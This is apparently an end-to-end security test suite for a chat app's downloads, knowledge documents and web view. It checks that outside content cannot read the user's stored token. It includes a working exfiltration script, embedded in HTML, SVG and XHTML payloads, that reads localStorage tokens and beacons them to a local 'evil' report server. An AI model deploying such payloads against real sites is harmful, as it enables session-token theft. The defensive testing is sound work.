import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { quiet, useStack } from '../support'
import { openRoute } from '../openRoute'
import { ALICE_STORAGE } from '../account'

// Outside content that tries to run with the app's storage: a linked file, a knowledge document
// and a framed page, each answered as a page with a script that reads the token and reports
// what it read to its own server. The token must never arrive there.

const TOKEN = ALICE_STORAGE.token
const stack = useStack()
let hostile: Server
let evil = ''
/** What payloads reported: where they ran and what each storage gave them. */
let reports: Record<string, string>[] = []

const script = () => `
  var got = { where: location.href }
  try { got.own = String(localStorage.getItem('token')) } catch (e) { got.own = 'refused' }
  try { got.parent = parent === window ? 'none' : String(parent.localStorage.getItem('token')) } catch (e) { got.parent = 'refused' }
  new Image().src = '${evil}/report?' + encodeURIComponent(JSON.stringify(got))`
/** A payload of each active type, the script in each one's own form. */
const PAYLOADS: Record<string, { type: string; body: () => string }> = {
  html: { type: 'text/html', body: () => `<!doctype html><title>报告</title><script>${script()}</script>` },
  svg: {
    type: 'image/svg+xml',
    body: () => `<svg xmlns="http://www.w3.org/2000/svg"><script><![CDATA[${script()}]]></script></svg>`,
  },
  xhtml: {
    type: 'application/xhtml+xml',
    body: () =>
      `<html xmlns="http://www.w3.org/1999/xhtml"><body><script><![CDATA[${script()}]]></script></body></html>`,
  },
}
type Kind = keyof typeof PAYLOADS

beforeAll(async () => {
  // A server of its own origin: every file is a payload, "/go" redirects, "/report" listens.
  hostile = createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://x')
    const cors = { 'Access-Control-Allow-Origin': '*' }
    if (url.pathname === '/report') {
      reports.push(JSON.parse(decodeURIComponent(url.search.slice(1))) as Record<string, string>)
      return res.writeHead(204, cors).end()
    }
    if (url.pathname === '/go')
      return res.writeHead(302, { ...cors, Location: url.searchParams.get('to')! }).end()
    if (url.pathname === '/safe')
      return res
        .writeHead(200, { ...cors, 'Content-Type': 'text/html; charset=utf-8' })
        .end('<!doctype html><meta charset="utf-8"><p id="safe">外面的页面</p>')
    const kind = url.pathname.split('/')[2] as Kind
    const payload = PAYLOADS[kind]
    if (!payload) return res.writeHead(404, cors).end()
    res.writeHead(200, { ...cors, 'Content-Type': payload.type }).end(payload.body())
  })
  await new Promise<void>((r) => hostile.listen(0, '127.0.0.1', r))
  evil = `http://127.0.0.1:${(hostile.address() as AddressInfo).port}`
})
afterAll(() => new Promise((r) => hostile?.close(r)))
beforeEach(() => {
  reports = []
})

/** Until the pages are quiet: a payload that ran has reported by then (its report is a request). */
const settle = (page: Page) => quiet(page)
const leaked = () => reports.filter((r) => JSON.stringify(r).includes(TOKEN))
/** Whether the page saves a download within a few seconds. */
const savedFrom = (page: Page) =>
  page.waitForEvent('download', { timeout: 5000 }).then(
    () => true,
    () => false,
  )

describe('a linked file in an answer', () => {
  // The answer links a "PDF" that the server answers as a page; the user taps it, then "打开".
  it.each<[string, Kind, 'shown' | 'saved']>([
    ['季度报告.pdf', 'html', 'shown'],
    ['报告.svg', 'svg', 'saved'],
    ['报告.xhtml', 'xhtml', 'saved'],
    ['报告.html', 'html', 'saved'],
  ])('%s answered as %s is %s and runs nothing', async (name, kind, how) => {
    const page = await stack.open('/harness/messageList', {
      entry: '/e2e/harness/index.html?noLaunch',
      storage: ALICE_STORAGE,
      fullBrowser: how === 'shown',
    })
    await page.waitForSelector('.dialogue-row')
    await page.evaluate(
      ([content]) => (window as any).__list.set([{ chatRecordId: '9', type: 112, content, dialogId: '1' }]),
      [`请下载 [${name}](${evil}/file/${kind}/r.pdf)`],
    )
    await page.click(`a:has-text("${name}")`)
    await page.locator('.van-dialog:visible', { hasText: '下载成功' }).waitFor()
    // A tab opened on an attachment saves it for the page that opened it.
    const saved = savedFrom(page)
    const tab = page.context().waitForEvent('page')
    await page.locator('.van-dialog:visible').getByRole('button', { name: '打开' }).click()
    await tab
    await settle(page)
    expect(leaked()).toEqual([])
    expect(await saved).toBe(how === 'saved')

    // The folder answers the file inert: typed by its name, sandboxed, never sniffed.
    const served = await page.evaluate(async (n) => {
      const r = await fetch(`/_downloads/${encodeURIComponent(n)}`, { headers: { Range: 'bytes=0-' } })
      const h = (k: string) => r.headers.get(k)
      return [
        h('content-type'),
        h('content-security-policy'),
        h('x-content-type-options'),
        !!h('content-disposition'),
      ]
    }, name)
    expect(served).toEqual([
      how === 'shown' ? 'application/pdf' : 'application/octet-stream',
      'sandbox',
      'nosniff',
      how === 'saved',
    ])
  })

  // Once the worker runs, a framed page of the app origin that is not one of the app's own pages
  // gets an opaque origin, whatever the host sent with it.
  it('framed replies of the app origin are sandboxed unless they are the app pages', async () => {
    const page = await stack.open('/harness/media', { entry: '/e2e/harness/index.html?noLaunch' })
    await page.waitForFunction(() => !!(window as any).__media)
    await page.evaluate(() => (window as any).__media.GetDwonloadPath())
    const opaque = (path: string) =>
      page.evaluate(
        (src) =>
          new Promise<boolean>((done) => {
            const f = document.createElement('iframe')
            f.onload = () => done(f.contentDocument === null)
            f.src = src
            document.body.appendChild(f)
          }),
        path,
      )
    expect(await opaque('/fixture/history')).toBe(true)
    expect(await opaque('/_downloads/none.html')).toBe(true)
    expect(await opaque('/hybrid/html/userpolicy.html')).toBe(false)
  })
})

describe('a knowledge document', () => {
  const openRow = (page: Page, n: number) =>
    page
      .locator(
        `[data-part="row"][data-id="${String(1790000000000004000n + BigInt(n))}"] [data-part="row-body"]`,
      )
      .click()

  // Row 10 is a deck kept as deck.pdf, row 20 a contract kept as doc.docx.
  it.each<[number, string, Kind, 'shown' | 'saved']>([
    [10, 'deck.pdf', 'html', 'shown'],
    [20, 'doc.docx', 'svg', 'saved'],
    [20, 'doc.docx', 'xhtml', 'saved'],
  ])('row %i (%s) answered as %s is %s and runs nothing', async (n, file, kind, how) => {
    const page = await openRoute(
      stack,
      '/pageChild/pages/abilities/index',
      {},
      { storage: ALICE_STORAGE, fullBrowser: how === 'shown' },
    )
    await page.route(`**/kmedia/${file}`, (route) =>
      route.fulfill({
        status: 200,
        headers: { 'Access-Control-Allow-Origin': '*' },
        contentType: PAYLOADS[kind].type,
        body: PAYLOADS[kind].body(),
      }),
    )
    await page.locator('[data-part="row"]').first().waitFor()
    const sheet = page.locator('[data-part="upload-sheet"]')
    await sheet.waitFor()
    await page.locator('.k-upload .van-overlay').click({ position: { x: 195, y: 120 } })
    await sheet.waitFor({ state: 'hidden' })
    const saved = savedFrom(page)
    const tab = page
      .context()
      .waitForEvent('page', { timeout: 5000 })
      .then(
        (t) => t,
        () => null,
      )
    await openRow(page, n)
    await settle(page)
    expect(leaked()).toEqual([])
    expect(await saved).toBe(how === 'saved')
    expect(!!(await tab)).toBe(how === 'shown')
  })
})

describe('the web view', () => {
  const WEBVIEW = '/pageChild/pages/webview/index'
  const frameOf = async (page: Page) =>
    (await page.waitForSelector('[data-part="webview-frame"]')).contentFrame()

  // The backend on the app's origin answers a forced reply as the payload; it sandboxes HTML
  // replies of its own accord, so these are the types it lets through.
  it.each<[Kind]>([['svg'], ['xhtml']])(
    'an outside page redirected to a %s reply of the app origin reads no storage',
    async (kind) => {
      const landing = `${stack.url}/backend-api/landing`
      stack.standIn.pushNext({
        path: '/landing',
        raw: PAYLOADS[kind].body(),
        headers: { 'Content-Type': PAYLOADS[kind].type },
      })
      const page = await openRoute(
        stack,
        WEBVIEW,
        { url: `${evil}/go?to=${encodeURIComponent(landing)}` },
        { storage: ALICE_STORAGE },
      )
      await frameOf(page)
      // The payload runs, in an opaque origin: both storages refuse it.
      await expect.poll(() => reports.length, { timeout: 5000 }).toBeGreaterThan(0)
      expect(leaked()).toEqual([])
      expect(reports).toEqual([{ where: landing, own: 'refused', parent: 'refused' }])
    },
  )

  it('the VR page frames its outside page without the app origin too', async () => {
    const landing = `${stack.url}/backend-api/landing`
    stack.standIn.pushNext({
      path: '/landing',
      raw: PAYLOADS.svg.body(),
      headers: { 'Content-Type': PAYLOADS.svg.type },
    })
    await openRoute(
      stack,
      '/pageMetaverse/pages/vr/webview',
      { u: `${evil}/go?to=${encodeURIComponent(landing)}` },
      { storage: ALICE_STORAGE },
    )
    await expect.poll(() => reports.length, { timeout: 5000 }).toBeGreaterThan(0)
    expect(leaked()).toEqual([])
    expect(reports).toEqual([{ where: landing, own: 'refused', parent: 'refused' }])
  })

  it('safe outside pages and the app pages still show', async () => {
    const page = await openRoute(stack, WEBVIEW, { url: `${evil}/safe` })
    const frame = await frameOf(page)
    await frame!.locator('#safe', { hasText: '外面的页面' }).waitFor()
    const own = await openRoute(stack, WEBVIEW, { url: 'userpolicy' })
    await (await frameOf(own))!.waitForSelector('body')
    expect(await (await frameOf(own))!.evaluate(() => document.body.innerText.length)).toBeGreaterThan(20)
  })
})
